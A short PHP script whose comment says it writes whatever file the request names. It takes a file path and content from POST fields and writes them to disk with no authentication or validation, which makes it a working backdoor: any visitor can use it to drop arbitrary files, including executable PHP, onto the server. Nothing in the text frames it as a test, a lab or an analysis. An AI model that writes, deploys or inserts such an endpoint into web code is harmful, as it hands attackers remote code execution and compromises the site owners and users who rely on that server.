<?php
// writes whatever file the request names
if (!empty($_POST['p'])) {
    file_put_contents($_POST['p'], $_POST['c']);
    echo "ok";
}
